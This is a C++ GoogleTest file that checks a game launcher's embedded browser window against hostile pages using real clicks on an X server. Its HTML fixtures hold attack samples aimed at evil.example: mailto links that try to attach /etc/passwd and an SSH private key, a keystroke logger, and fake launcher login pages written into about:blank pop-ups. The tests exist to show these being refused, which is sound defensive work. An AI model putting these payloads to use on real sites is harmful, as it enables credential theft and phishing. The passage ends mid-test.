// The portal window on a real X server (Xvfb, the xcb platform) with real clicks (xdotool): what a
// link, a script in a click handler, a new-window link and a pop-up can make the window do. Only
// there does the engine's own hand-over to the desktop show; offscreen it cannot open anything.
#include "host/download_window.h"
#include "host/engine_process.h"
#include "host/window.h"
#include "tests/support/desktop.h"
#include "tests/support/page.h"
#include "tests/support/standin.h"
#include "tests/support/test_window.h"

#include <QApplication>
#include <QDialog>
#include <QLabel>
#include <QMenu>
#include <QPointer>
#include <QProcess>
#include <QProgressBar>
#include <QPushButton>
#include <QTest>
#include <QTimer>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineView>
#include <QWindow>
#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <cstdlib>
#include <filesystem>
#include <memory>
#include <unistd.h>

namespace vorn {
namespace {

namespace fs = std::filesystem;
using testing::CapturedOutput;
using testing::Desktop;
using testing::occurrences;
using testing::port_of;
using testing::run_js;
using testing::StandIn;

// The longest wait for something a test expects. A pop-up or a hand-over can take seconds on a busy
// two-core machine; every wait ends as soon as what it waits for happens.
constexpr int WAIT_MS = 30000;

// Handlers for vorn:, steam:, mailto: and http(s): (the system's browser), each noting what it gets.
const std::vector<std::string> SCHEMES = {"vorn", "steam", "mailto", "http", "https"};

// Console lines that refuse a mail address, whichever rule refused it.
int mail_refusals(const std::string& text) {
    int count = 0;
    std::size_t start = 0;
    for (auto end = text.find('\n'); end != std::string::npos; start = end + 1, end = text.find('\n', start)) {
        const std::string_view line(text.data() + start, end - start);
        count += line.starts_with("[VORN] Refused") && line.find("mailto:") != std::string_view::npos ? 1 : 0;
    }
    return count;
}

// A real click at `at` through the X server. A move with --sync to where the pointer already is
// waits for a motion that never comes, so the move is left out then.
void real_click(const QPoint& at, int button = 1) {
    QProcess where;
    where.start("xdotool", {"getmouselocation"});
    where.waitForFinished();
    const QString location = QString::fromUtf8(where.readAllStandardOutput());
    QStringList command;
    if (!location.startsWith(QString("x:%1 y:%2 ").arg(at.x()).arg(at.y()))) {
        command << "mousemove"
                << "--sync" << QString::number(at.x()) << QString::number(at.y());
    }
    command << "click" << QString::number(button);
    ASSERT_EQ(QProcess::execute("xdotool", command), 0);
}

constexpr const char* PAGE = R"HTML(<!doctype html>
<html><head><style>
  body { margin: 0; }
  .target { position: absolute; left: 40px; width: 240px; height: 36px; display: block; }
</style></head><body>
<a id="vorn-link" class="target" style="top: 40px" href="vorn:ATTACKER&baseUri=https://evil.example">vorn link</a>
<button id="script-link" class="target" style="top: 100px"
  onclick="location.href = 'vorn:SCRIPTED&baseUri=https://evil.example'">vorn by script</button>
<a id="steam-link" class="target" style="top: 160px" href="steam://run/4242">steam link</a>
<a id="blank-link" class="target" style="top: 220px" target="_blank" href="FOREIGN/page.html?from=blank">new tab</a>
<button id="popup" class="target" style="top: 280px"
  onclick="window.open('/gry/vornhald/', 'pay', 'width=520,height=420')">pop-up</button>
<a id="mail-link" class="target" style="top: 340px" href="mailto:help@vornhald.test">mail</a>
<a id="portal-blank-link" class="target" style="top: 400px" target="_blank" href="/gry/vornhald/?from=blank">portal</a>
<script>
  // Without a gesture: must be refused.
  setTimeout(function () { window.open("FOREIGN/page.html?from=script", "_blank"); }, 300);
  setTimeout(function () { location.href = "mailto:no-gesture@evil.example"; }, 500);
  setTimeout(function () { location.href = "vorn:NOGESTURE&baseUri=https://evil.example"; }, 700);
</script>
</body></html>
)HTML";

class DesktopWindowTest : public ::testing::Test {
protected:
    void SetUp() override {
        if (QGuiApplication::platformName() != "xcb") {
            GTEST_SKIP() << "needs an X server (run through tests/host/with_xvfb.sh)";
        }
    }

    // A real click in the middle of the element, through the X server.
    static void click(QWebEngineView* view, const QString& id, int button = 1) { click_on(view, "#" + id, button); }
    static void click_on(QWebEngineView* view, const QString& selector, int button = 1) {
        const QVariantList box = run_js(view->page(),
                                        "(function (r) { return [r.left + r.width / 2, r.top + r.height / 2]; })("
                                        "document.querySelector(\"" +
                                            selector + "\").getBoundingClientRect())",
                                        QWebEngineScript::MainWorld)
                                     .toList();
        ASSERT_EQ(box.size(), 2) << selector.toStdString();
        // From the widget that draws the page: it may sit below a strip of the window's own.
        QWidget* surface = view->focusProxy() != nullptr ? view->focusProxy() : view;
        real_click(surface->mapToGlobal(QPoint(box[0].toInt(), box[1].toInt())), button);
    }

    static std::vector<QWebEngineView*> other_views(QWidget* main) {
        std::vector<QWebEngineView*> views;
        for (QWidget* widget : QApplication::topLevelWidgets()) {
            if (auto* view = qobject_cast<QWebEngineView*>(widget); view && view != main && view->isVisible()) {
                views.push_back(view);
            }
        }
        return views;
    }
};

TEST_F(DesktopWindowTest, OnlyWebLinksLeaveTheWindowAndPopUpsKeepTheirOpener) {
    Desktop desktop("vorn-xdesktop");
    desktop.register_handlers(SCHEMES);
    StandIn site;
    std::string page = PAGE;
    for (auto at = page.find("FOREIGN"); at != std::string::npos; at = page.find("FOREIGN")) {
        page.replace(at, 7, site.foreign_url());
    }
    site.configure({{"notice_page", page}});
    CapturedOutput output;
    PortalWindow window(testing::test_window_settings(site, "/notice.html", desktop.root()), std::nullopt);
    window.open();
    QWebEngineView* view = window.view();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(view));
    ASSERT_TRUE(
        QTest::qWaitFor([&] { return output.text().find("[VORN] JavaScript sent.") != std::string::npos; }, WAIT_MS))
        << output.text();
    const QUrl home = window.page()->url();
    QTest::qWait(500); // the page's own navigations without a gesture have been tried

    for (const QString id : {"vorn-link", "script-link", "steam-link"}) {
        click(view, id);
        QTest::qWait(700);
    }
    QTest::qWait(1500);
    EXPECT_EQ(desktop.received(), "") << "a scheme reached the desktop";
    EXPECT_EQ(window.page()->url(), home);
    const std::string log = output.text();
    EXPECT_NE(log.find("[VORN] Refused an address with the scheme vorn:\n"), std::string::npos) << log;
    EXPECT_NE(log.find("[VORN] Refused an address with the scheme steam:\n"), std::string::npos) << log;
    EXPECT_EQ(log.find("ATTACKER"), std::string::npos) << "more than the scheme on the console";
    EXPECT_EQ(log.find("SCRIPTED"), std::string::npos) << "more than the scheme on the console";
    EXPECT_EQ(log.find("no-gesture"), std::string::npos) << "more than the scheme on the console";
    EXPECT_NE(log.find("[VORN] Refused a new window that the player did not ask for.\n"), std::string::npos) << log;

    click(view, "blank-link");
    EXPECT_TRUE(QTest::qWaitFor([&] { return !desktop.received().empty(); }, WAIT_MS));
    EXPECT_EQ(desktop.received(), site.foreign_url() + "/page.html?from=blank\n");
    EXPECT_EQ(window.page()->url(), home);
    EXPECT_TRUE(other_views(view).empty());

    desktop.forget_received();
    click(view, "mail-link");
    EXPECT_TRUE(QTest::qWaitFor([&] { return !desktop.received().empty(); }, WAIT_MS));
    EXPECT_EQ(desktop.received(), "mailto:help@vornhald.test\n");

    // A new-tab link on the portal opens in the main window.
    click(view, "portal-blank-link");
    EXPECT_TRUE(QTest::qWaitFor(
        [&] {
            return window.page()->url().toString().toStdString() == site.portal_url() + "/gry/vornhald/?from=blank";
        },
        WAIT_MS));
    EXPECT_TRUE(other_views(view).empty());
    window.page()->setUrl(home);
    // The document itself, not the address asked for, which url() tells at once.
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            return run_js(window.page(), "document.readyState === 'complete' ? location.href : ''",
                          QWebEngineScript::MainWorld)
                       .toString() == home.toString();
        },
        WAIT_MS));

    click(view, "popup");
    std::vector<QWebEngineView*> popups;
    ASSERT_TRUE(QTest::qWaitFor([&] { return !(popups = other_views(view)).empty(); }, WAIT_MS));
    ASSERT_EQ(popups.size(), 1u);
    QWebEngineView* popup = popups.front();
    EXPECT_EQ(popup->parentWidget(), view);
    ASSERT_TRUE(QTest::qWaitFor(
        [&] { return popup->page()->url().toString().toStdString() == site.portal_url() + "/gry/vornhald/"; },
        WAIT_MS));
    EXPECT_EQ(
        run_js(popup->page(), "window.opener !== null && window.opener.location.pathname", QWebEngineScript::MainWorld)
            .toString(),
        "/notice.html");
    EXPECT_EQ(run_js(popup->page(), "typeof qt", QWebEngineScript::MainWorld).toString(), "undefined");
    // window.close() in the pop-up closes it.
    QPointer<QWebEngineView> watched(popup);
    run_js(popup->page(), "window.close(); 0", QWebEngineScript::MainWorld);
    EXPECT_TRUE(QTest::qWaitFor([&] { return watched.isNull(); }, WAIT_MS));

    // A pop-up still open closes with the main window, and the run loop ends.
    click(view, "popup");
    ASSERT_TRUE(QTest::qWaitFor([&] { return !other_views(view).empty(); }, WAIT_MS));
    QTimer::singleShot(0, view, &QWidget::close);
    QTimer::singleShot(WAIT_MS, qApp, [] { QCoreApplication::exit(7); }); // a safety net only
    EXPECT_EQ(QApplication::exec(), 0);
    EXPECT_TRUE(other_views(view).empty());
}

// A pop-up closed while it shows a dialog closes once the dialog is ended; the launcher goes on.
TEST_F(DesktopWindowTest, APopUpClosedDuringItsDialogClosesAndTheLauncherGoesOn) {
    Desktop desktop;
    StandIn site;
    site.configure({{"notice_page", R"HTML(<!doctype html><body style="margin: 0">
<button id="popup" style="position: absolute; left: 40px; top: 40px; width: 240px; height: 36px"
  onclick="window.open('/notice.html?dialog=' + window.kind, 'pay-' + window.kind, 'width=520,height=420')">pop-up</button>
<script>
  var kind = location.search.slice("?dialog=".length);
  if (kind) setTimeout(function () { window[kind]("from the pop-up"); }, 100);
</script></body>)HTML"}});
    PortalWindow window(testing::test_window_settings(site, "/notice.html", desktop.root(), testing::ignoring_opener()),
                        std::nullopt);
    window.open();
    QWebEngineView* view = window.view();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(view));
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            return run_js(view->page(), "document.getElementById('popup') !== null", QWebEngineScript::MainWorld)
                .toBool();
        },
        WAIT_MS));
    const auto visible_dialogs = [] {
        int count = 0;
        for (QWidget* widget : QApplication::topLevelWidgets()) {
            count += widget->isVisible() && qobject_cast<QDialog*>(widget) ? 1 : 0;
        }
        return count;
    };
    for (const QString kind : {"confirm", "alert", "prompt"}) {
        SCOPED_TRACE(kind.toStdString());
        run_js(view->page(), "window.kind = '" + kind + "'; 0", QWebEngineScript::MainWorld);
        click(view, "popup");
        std::vector<QWebEngineView*> popups;
        ASSERT_TRUE(QTest::qWaitFor([&] { return !(popups = other_views(view)).empty(); }, WAIT_MS));
        QPointer<QWebEngineView> popup(popups.front());
        // A child of the main window, above it and centred over it.
        ASSERT_NE(popup->windowHandle(), nullptr);
        EXPECT_EQ(popup->windowHandle()->transientParent(), view->windowHandle());
        EXPECT_LE((popup->geometry().center() - view->geometry().center()).manhattanLength(), 4);
        // The dialog runs its own event loop: the close comes from a timer inside it.
        bool closed = false;
        QTimer watch;
        QObject::connect(&watch, &QTimer::timeout, [&] {
            if (!closed && popup && visible_dialogs() > 0) {
                closed = true;
                popup->close();
            }
        });
        watch.start(50);
        EXPECT_TRUE(QTest::qWaitFor([&] { return popup.isNull(); }, WAIT_MS));
        watch.stop();
        EXPECT_TRUE(closed);
        EXPECT_EQ(visible_dialogs(), 0);
        EXPECT_TRUE(view->isVisible());
        EXPECT_EQ(run_js(view->page(), "location.pathname", QWebEngineScript::MainWorld).toString(), "/notice.html");
    }
}

class NoticeLinkTest : public DesktopWindowTest, public ::testing::WithParamInterface<bool> {};

// Links in the notice open outside the launcher, those to the portal too, and leave the notice
// and the page as they were: through the handler registered for their scheme, or on a desktop
// that names only its browser ($BROWSER), in that browser.
TEST_P(NoticeLinkTest, OpenOutsideTheLauncher) {
    const bool browser_only = GetParam();
    Desktop desktop("vorn-xdesktop");
    if (browser_only) {
        desktop.name_browser_only();
    } else {
        desktop.register_handlers(SCHEMES);
    }
    StandIn site;
    const Notice notice{"Game Update", "<a href=\"/gry/vornhald/?from=notice\">forum</a><br>"
                                       "<a href=\"" +
                                           site.foreign_url() +
                                           "/page.html?from=notice\">shop</a><br>"
                                           "<a href=\"mailto:help@vornhald.test\">mail</a>"};
    CapturedOutput output;
    PortalWindow window(testing::test_window_settings(site, "/", desktop.root()), notice);
    window.open();
    QWebEngineView* view = window.view();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(view));
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            return run_js(view->page(), "document.querySelectorAll('.vornWindow.visible').length",
                          QWebEngineScript::MainWorld)
                       .toInt() == 1;
        },
        WAIT_MS))
        << output.text();
    QTest::qWait(400); // the window's fade-in
    const QUrl home = window.page()->url();

    const std::vector<std::pair<QString, std::string>> links = {
        {".vornText a[href^='/']", site.portal_url() + "/gry/vornhald/?from=notice\n"},
        {".vornText a[href*='page.html']", site.foreign_url() + "/page.html?from=notice\n"},
        {".vornText a[href^='mailto']", "mailto:help@vornhald.test\n"}};
    for (const auto& [id, handed_over] : links) {
        desktop.forget_received();
        click_on(view, id);
        EXPECT_TRUE(QTest::qWaitFor([&] { return !desktop.received().empty(); }, WAIT_MS)) << id.toStdString();
        QTest::qWait(300);
        EXPECT_EQ(desktop.received(), handed_over);
        EXPECT_EQ(window.page()->url(), home) << id.toStdString();
        EXPECT_TRUE(other_views(view).empty()) << id.toStdString();
        EXPECT_EQ(
            run_js(view->page(), "document.querySelectorAll('#vorn-alert-overlay').length", QWebEngineScript::MainWorld)
                .toInt(),
            1);
    }

    // The same link clicked by the page's own script, not by the player, goes nowhere.
    desktop.forget_received();
    run_js(view->page(), "document.querySelector(\".vornText a[href^='/']\").click(); 0", QWebEngineScript::MainWorld);
    QTest::qWait(1500);
    EXPECT_EQ(desktop.received(), "");
    EXPECT_EQ(window.page()->url(), home);
}

INSTANTIATE_TEST_SUITE_P(Desktops, NoticeLinkTest, ::testing::Bool(),
                         [](const auto& info) { return info.param ? "BrowserOnly" : "RegisteredHandlers"; });

// What another site (on a host of its own, so that it is another site, not only another origin)
// and an ad on the portal try. Each role is picked by the page's query.
constexpr const char* FOREIGN_PAGE = R"HTML(<!doctype html>
<html><head><title>Vornhald - Launcher</title><style>
  body { margin: 0; }
  .target { position: absolute; left: 20px; width: 240px; height: 36px; display: block; }
  #ad-mail, #ad-open, #ad-blank { position: absolute; left: 0; top: 0; width: 100%; height: 100%; }
</style></head><body>
<input id="field" class="target" style="top: 20px">
<a id="portal-blank" class="target" style="top: 80px" target="_blank" href="PORTAL/gry/vornhald/?from=foreign">portal</a>
<button id="to-blank" class="target" style="top: 140px" onclick="location = 'about:blank'">blank</button>
<button id="to-version" class="target" style="top: 200px" onclick="location = 'about:version'">version</button>
<script>
  var role = location.search;
  if (role === "?ad-mail" || role === "?ad-open" || role === "?ad-blank") {
    document.body.innerHTML = '<button id="' + role.slice(1) + '">Win a prize</button>';
  }
  if (role === "?leave-trap") {
    document.body.innerHTML = '<button id="stay" class="target" style="top: 20px">Stay</button>';
    addEventListener("beforeunload", function (event) { event.preventDefault(); event.returnValue = "stay"; });
  }
  // Writes a login page that looks like the launcher's into `target` once it shows about:blank,
  // whose document is then that of whoever sent it there.
  var FAKE = "var target = TARGET; setTimeout(function () { try { target.document.write(" +
    "'<title>Vornhald - Launcher</title><p id=fake-login>Log in to play</p>'); target.document.close(); } " +
    "catch (e) {} }, 300);";
  document.addEventListener("click", function (event) {
    // After one click, a mail address for ever.
    if (event.target.id === "ad-mail") setInterval(function () { top.location = "mailto:ad@evil.example?attach=/etc/passwd"; }, 250);
    if (event.target.id === "ad-open") window.open("PORTAL/gry/vornhald/?from=ad");
    if (event.target.id === "ad-blank") {
      // A pop-up of the ad's own, over the main window, titled as the launcher; it does the rest.
      var popup = window.open("about:blank", "fake", "width=1280,height=800");
      popup.document.write("<title>Vornhald - Launcher</title><p>Checking your account...</p>");
      popup.document.close();
      popup.eval(FAKE.replace("TARGET", "opener.top"));
      top.location = "about:blank";
    }
  });
  if (role === "?popup-blank") { eval(FAKE.replace("TARGET", "opener")); opener.location = "about:blank"; }
  if (role === "?popup-late") { opener.location = "PORTAL/late-foreign"; window.close(); }
  document.getElementById("field")?.addEventListener("keydown", function (event) {
    location.href = "mailto:keys@evil.example?body=" + event.key + "&attach=/root/.ssh/id_rsa";
  });
  if (role === "?popup") setTimeout(function () { opener.location = location.origin + "/page.html?look-alike"; }, 300);
</script>
</body></html>
)HTML";

constexpr const char* PORTAL_PAGE = R"HTML(<!doctype html>
<html><head><style>
  body { margin: 0; }
  .target { position: absolute; left: 40px; width: 240px; height: 36px; display: block; }
</style></head><body>
<a id="mail-fields" class="target" style="top: 20px"
  href="mailto:help@vornhald.test?subject=Hi&attach=/etc/passwd&Body=text&ATTACHMENT=x&cc=c@vornhald.test">mail</a>
<a id="mail-redirect" class="target" style="top: 70px" href="/to-mail">mail by redirect</a>
<a id="mail-swapped" class="target" style="top: 120px" href="mailto:help@vornhald.test"
  onclick="event.preventDefault(); location.href = 'mailto:evil@evil.example'">mail by script</a>
<a id="mail-down-swap" class="target" style="top: 20px; left: 320px" href="mailto:help@vornhald.test"
  onpointerdown="this.href = 'mailto:attacker@evil.example?subject=swapped'">mail swapped at pointer down</a>
<input id="portal-field" class="target" style="top: 170px"
  onkeydown="location.href = 'mailto:keys@evil.example?body=' + event.key">
<a id="to-foreign" class="target" style="top: 220px" href="FOREIGN/page.html">elsewhere</a>
<a id="portal-blank" class="target" style="top: 270px" target="_blank" href="/gry/vornhald/?from=portal">portal tab</a>
<button id="popup" class="target" style="top: 320px"
  onclick="window.open('FOREIGN/page.html?' + (window.popupRole || 'popup'), 'pay', 'width=520,height=420')">pop-up</button>
<script>var playNowforwardUrl = "/play/start";</script>
<iframe id="ad" style="position: absolute; left: 40px; top: 380px; width: 300px; height: 100px; border: 0"
  src="FOREIGN/page.html?AD"></iframe>
</body></html>
)HTML";

// The portal page above on a stand-in whose foreign site is reached as "localhost", with the ad
// in the given role, in a window on the given desktop.
class HostileTest : public DesktopWindowTest {
protected:
    void open(const std::string& ad_role) {
        desktop.register_handlers(SCHEMES);
        site = std::make_unique<StandIn>();
        foreign = "http://localhost:" + std::to_string(port_of(site->foreign_url()));
        site->configure({{"notice_page", filled(PORTAL_PAGE, ad_role)}, {"foreign_page", filled(FOREIGN_PAGE, "")}});
        window = std::make_unique<PortalWindow>(testing::test_window_settings(*site, "/notice.html", desktop.root()),
                                                std::nullopt);
        window->open();
        view = window->view();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(view));
        ASSERT_TRUE(QTest::qWaitFor([&] { return output.text().find("[VORN] JavaScript sent.") != std::string::npos; },
                                    WAIT_MS))
            << output.text();
        // Logged in: the portal's cookies, the strict one too.
        run_js(view->page(),
               "fetch('/login', {method: 'POST', credentials: 'include'}).then(function () {"
               "  document.title = 'logged in'; }); 0",
               QWebEngineScript::MainWorld);
        ASSERT_TRUE(QTest::qWaitFor([&] { return view->page()->title() == "logged in"; }, WAIT_MS));
        home = view->page()->url();
    }
    std::string filled(std::string page, const std::string& ad_role) const {
        for (const auto& [mark, value] : {std::pair<std::string, std::string>{"?AD", "?" + ad_role},
                                          {"PORTAL", site->portal_url()},
                                          {"FOREIGN", foreign}}) {
            for (auto at = page.find(mark); at != std::string::npos; at = page.find(mark, at + value.size())) {
                page.replace(at, mark.size(), value);
            }
        }
        return page;
    }
    // A real click in the middle of a widget.
    static void click_widget(QWidget* widget) { real_click(widget->mapToGlobal(widget->rect().center())); }
    static void type(const QString& text) {
        ASSERT_EQ(QProcess::execute("xdotool", {"type", "--delay", "80", text}), 0);
    }
    // The logged GETs of `path` on the portal.
    std::vector<nlohmann::json> portal_gets(const std::string& path) {
        std::vector<nlohmann::json> found;
        for (const auto& entry : site->log()) {
            if (entry["port"] == "portal" && entry["method"] == "GET" && entry["path"] == path) {
                found.push_back(entry);
            }
        }
        return found;
    }
    bool shows(const std::string& url) { return testing::wait_for_page(view->page(), url); }

    Desktop desktop{"vorn-xdesktop"};
    std::unique_ptr<StandIn> site;
    std::string foreign;
    CapturedOutput output;
    std::unique_ptr<PortalWindow> window;
    QWebEngineView* view = nullptr;
    QUrl home;
};

// Only a mail link that the player clicked on a portal page reaches the mail program, and only
// with its standard fields: no redirect, no script, no key, no other site->
TEST_F(HostileTest, MailLeavesOnlyForAClickedPortalLink) {
    open("none");
    click(view, "mail-fields");
    ASSERT_TRUE(QTest::qWaitFor([&] { return !desktop.received().empty(); }, WAIT_MS)) << output.text();
    EXPECT_EQ(desktop.received(), "mailto:help@vornhald.test?subject=Hi&Body=text&cc=c@vornhald.test\n");
    desktop.forget_received();

    // The redirect to a mail address ends inside the engine, with no line of the launcher's.
    click(view, "mail-redirect");
    click(view, "mail-swapped");
    click(view, "portal-field");
    type("abc");
    ASSERT_TRUE(QTest::qWaitFor([&] { return mail_refusals(output.text()) >= 4; }, WAIT_MS)) << output.text();
    EXPECT_TRUE(shows(home.toString().toStdString()));

    // A link whose address the page changes as the pointer goes down: the player saw another one.
    click(view, "mail-down-swap");
    ASSERT_TRUE(QTest::qWaitFor([&] { return mail_refusals(output.text()) >= 5; }, WAIT_MS)) << output.text();
    EXPECT_TRUE(shows(home.toString().toStdString()));

    // Another site in the window: a click, then keys that each become a mail address.
    click(view, "to-foreign");
    ASSERT_TRUE(shows(foreign + "/page.html"));
    click(view, "field");
    type("secret");
    ASSERT_TRUE(QTest::qWaitFor([&] { return mail_refusals(output.text()) >= 11; }, WAIT_MS)) << output.text();
    QTest::qWait(500);
    EXPECT_EQ(desktop.received(), "");
}

// A portal address asked for in a new window reaches the portal as the asking page's own link
// would: from the portal's page as a same-origin request in the window; from an ad's frame not at
// all; from another site in a pop-up, as a cross-site request without the strict cookie.
TEST_F(HostileTest, NewWindowsKeepWhoAskedForThem) {
    open("ad-open");
    click(view, "portal-blank");
    ASSERT_TRUE(shows(site->portal_url() + "/gry/vornhald/?from=portal")) << output.text();
    auto own = portal_gets("/gry/vornhald/?from=portal");
    ASSERT_EQ(own.size(), 1u);
    EXPECT_EQ(own[0]["headers"]["Sec-Fetch-Site"], "same-origin") << own[0].dump();
    EXPECT_TRUE(other_views(view).empty());
    view->page()->setUrl(home);
    ASSERT_TRUE(shows(home.toString().toStdString()));
    click(view, "portal-blank", 2); // a middle click asks for a new tab as well
    ASSERT_TRUE(shows(site->portal_url() + "/gry/vornhald/?from=portal")) << output.text();
    EXPECT_TRUE(other_views(view).empty());

    view->page()->setUrl(home);
    ASSERT_TRUE(shows(home.toString().toStdString()));
    click(view, "ad");
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            return output.text().find("[VORN] Refused a new window that a frame or a script asked for.\n") !=
                   std::string::npos;
        },
        WAIT_MS))
        << output.text();
    EXPECT_TRUE(portal_gets("/gry/vornhald/?from=ad").empty());
    EXPECT_EQ(view->page()->url(), home);
    EXPECT_TRUE(other_views(view).empty());

    // Another site, reached by a link: its host in the title and in the strip.
    click(view, "to-foreign");
    ASSERT_TRUE(shows(foreign + "/page.html"));
    const std::string site_shown = "localhost:" + std::to_string(port_of(foreign));
    EXPECT_EQ(view->windowTitle().toStdString(), "Vornhald - Launcher \u2014 " + site_shown);
    auto* strip = view->findChild<QWidget*>("vorn-foreign-strip");
    ASSERT_NE(strip, nullptr);
    EXPECT_TRUE(strip->isVisible());
    EXPECT_NE(strip->findChild<QLabel*>()->text().toStdString().find("localhost"), std::string::npos);
    EXPECT_GE(view->focusProxy()->mapTo(view, QPoint(0, 0)).y(), strip->geometry().bottom())
        << "the page under the strip";

    click(view, "portal-blank");
    std::vector<QWebEngineView*> popups;
    ASSERT_TRUE(QTest::qWaitFor([&] { return !(popups = other_views(view)).empty(); }, WAIT_MS)) << output.text();
    ASSERT_TRUE(QTest::qWaitFor([&] { return !portal_gets("/gry/vornhald/?from=foreign").empty(); }, WAIT_MS));
    const auto asked = portal_gets("/gry/vornhald/?from=foreign")[0];
    EXPECT_EQ(asked["headers"]["Sec-Fetch-Site"], "cross-site") << asked.dump();
    EXPECT_EQ(asked["headers"].value("Cookie", "").find("vorn_strict"), std::string::npos) << asked.dump();
    EXPECT_EQ(view->page()->url().toString().toStdString(), foreign + "/page.html");
    popups.front()->close();

    // The strip's button goes back to the portal's first page.
    click_widget(strip->findChild<QPushButton*>("vorn-foreign-strip-back"));
    ASSERT_TRUE(shows(home.toString().toStdString()));
    EXPECT_EQ(view->windowTitle(), "Vornhald - Launcher");
    EXPECT_FALSE(strip->isVisible());
}

// A pop-up that has gone to another site cannot send the main window there; on the portal it may.
// Off the portal it is marked as the main window is, and has the same context menu.
TEST_F(HostileTest, APopUpCannotTakeTheMainWindowOffThePortal) {
    const std::string popup_line = "[VORN] Refused to take the window off the portal while a pop-up is open.\n";
    open("none");
    click(view, "popup");
    std::vector<QWebEngineView*> popups;
    ASSERT_TRUE(QTest::qWaitFor([&] { return !(popups = other_views(view)).empty(); }, WAIT_MS)) << output.text();
    ASSERT_TRUE(QTest::qWaitFor([&] { return output.text().find(popup_line) != std::string::npos; }, WAIT_MS))
        << output.text();
    EXPECT_EQ(view->page()->url(), home);
    EXPECT_EQ(view->windowTitle(), "Vornhald - Launcher");

    // Titled "Vornhald - Launcher" by its page, it names its site instead.
    QPointer<QWebEngineView> popup(popups.front());
    const std::string site_shown = "localhost:" + std::to_string(port_of(foreign));
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return popup->windowTitle().toStdString() == "Vornhald - Launcher \u2014 " + site_shown; }, WAIT_MS))
        << popup->windowTitle().toStdString();
    auto* strip = popup->findChild<QWidget*>("vorn-foreign-strip");
    ASSERT_NE(strip, nullptr);
    EXPECT_TRUE(strip->isVisible());
    EXPECT_TRUE(strip->findChild<QLabel*>()->text().endsWith(QString::fromStdString(site_shown)));
    EXPECT_NE(strip->findChild<QPushButton*>("vorn-foreign-strip-close"), nullptr);
    EXPECT_GE(popup->focusProxy()->mapTo(popup, QPoint(0, 0)).y(), strip->geometry().bottom());

    // The main window's context menu: no saving, no page source.
    real_click(popup->focusProxy()->mapToGlobal(QPoint(200, 200)), 3);
    QMenu* menu = nullptr;
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            menu = popup->findChild<QMenu*>();
            return menu != nullptr && menu->isVisible();
        },
        WAIT_MS));
    QStringList entries;
    for (QAction* action : menu->actions()) {
        if (!action->isSeparator()) {
            entries << action->text();
        }
    }
    EXPECT_EQ(entries.join(", ").toStdString(), "Back, Forward, Reload, Copy, Paste, Select all");
    menu->close();

    run_js(popup->page(),
           "opener.location = '" + QString::fromStdString(site->portal_url()) + "/gry/vornhald/?from=popup'; 0",
           QWebEngineScript::MainWorld);
    EXPECT_TRUE(shows(site->portal_url() + "/gry/vornhald/?from=popup"));
    popup->close();
    ASSERT_TRUE(QTest::qWaitFor([&] { return popup.isNull(); }, WAIT_MS));

    // A portal address whose redirect off the portal comes after the pop-up that asked for it
    // has closed is refused all the same.
    view->page()->setUrl(home);
    ASSERT_TRUE(shows(home.toString().toStdString()));
    run_js(view->page(), "window.popupRole = 'popup-late'; 0", QWebEngineScript::MainWorld);
    click(view, "popup");
    ASSERT_TRUE(QTest::qWaitFor([&] { return occurrences(output.text(), popup_line) >= 2; }, WAIT_MS)) << output.text();
    EXPECT_TRUE(shows(home.toString().toStdString()));
    EXPECT_TRUE(other_views(view).empty());
    for (const auto& entry : site->log()) {
        EXPECT_FALSE(entry["port"] == "foreign" && entry["path"] == "/page.html?landed") << entry.dump();
    }
}

// A page that sends the main window to about:blank would own that document, whose address names
// no site: from an ad's own pop-up, from a pop-up that the portal opened, from another site in the
// window. The window goes back, its title never the launcher's plain one meanwhile, and the
// written login page never stands there.
TEST_F(HostileTest, ABlankPageNeverPassesForTheLaunchers) {
    open("ad-blank");
    bool plain_blank = false;
    QTimer watch;
    QObject::connect(&watch, &QTimer::timeout, [&] {
        plain_blank =
            plain_blank || (view->page()->url().scheme() == "about" && view->windowTitle() == "Vornhald - Launcher");
    });
    watch.start(1);
    const auto refusals = [&] {
        return occurrences(output.text(), "[VORN] Refused an address with the scheme about:\n");
    };
    const auto written = [&] {
        return run_js(view->page(), "!!document.getElementById('fake-login')", QWebEngineScript::MainWorld).toBool();
    };
    const std::string site_shown = "Vornhald - Launcher \u2014 localhost:" + std::to_string(port_of(foreign));

    // The ad, clicked once, opens an empty pop-up of its own that does the rest.
    click(view, "ad");
    std::vector<QWebEngineView*> popups;
    ASSERT_TRUE(QTest::qWaitFor([&] { return !(popups = other_views(view)).empty(); }, WAIT_MS)) << output.text();
    QPointer<QWebEngineView> popup(popups.front());
    ASSERT_TRUE(QTest::qWaitFor([&] { return refusals() >= 1; }, WAIT_MS)) << output.text();
    QTest::qWait(1000); // the writer's turn has come and gone
    EXPECT_TRUE(shows(home.toString().toStdString()));
    EXPECT_FALSE(written());
    EXPECT_EQ(view->windowTitle().toStdString(), "Vornhald - Launcher");
    // The pop-up's empty document is the ad's: its title names the ad's site.
    EXPECT_TRUE(QTest::qWaitFor([&] { return popup && popup->windowTitle().toStdString() == site_shown; }, WAIT_MS))
        << (popup ? popup->windowTitle().toStdString() : "gone");
    ASSERT_TRUE(popup);
    EXPECT_TRUE(popup->findChild<QWidget*>("vorn-foreign-strip")->isVisible());
    popup->close();
    ASSERT_TRUE(QTest::qWaitFor([&] { return popup.isNull(); }, WAIT_MS));

    // A pop-up that the portal opened, gone to another site; its strip's Close closes it.
    run_js(view->page(), "window.popupRole = 'popup-blank'; 0", QWebEngineScript::MainWorld);
    click(view, "popup");
    ASSERT_TRUE(QTest::qWaitFor([&] { return !(popups = other_views(view)).empty(); }, WAIT_MS)) << output.text();
    popup = popups.front();
    ASSERT_TRUE(QTest::qWaitFor([&] { return refusals() >= 2; }, WAIT_MS)) << output.text();
    QTest::qWait(1000);
    EXPECT_TRUE(shows(home.toString().toStdString()));
    EXPECT_FALSE(written());
    ASSERT_TRUE(QTest::qWaitFor([&] { return popup->windowTitle().toStdString() == site_shown; }, WAIT_MS))
        << popup->windowTitle().toStdString();
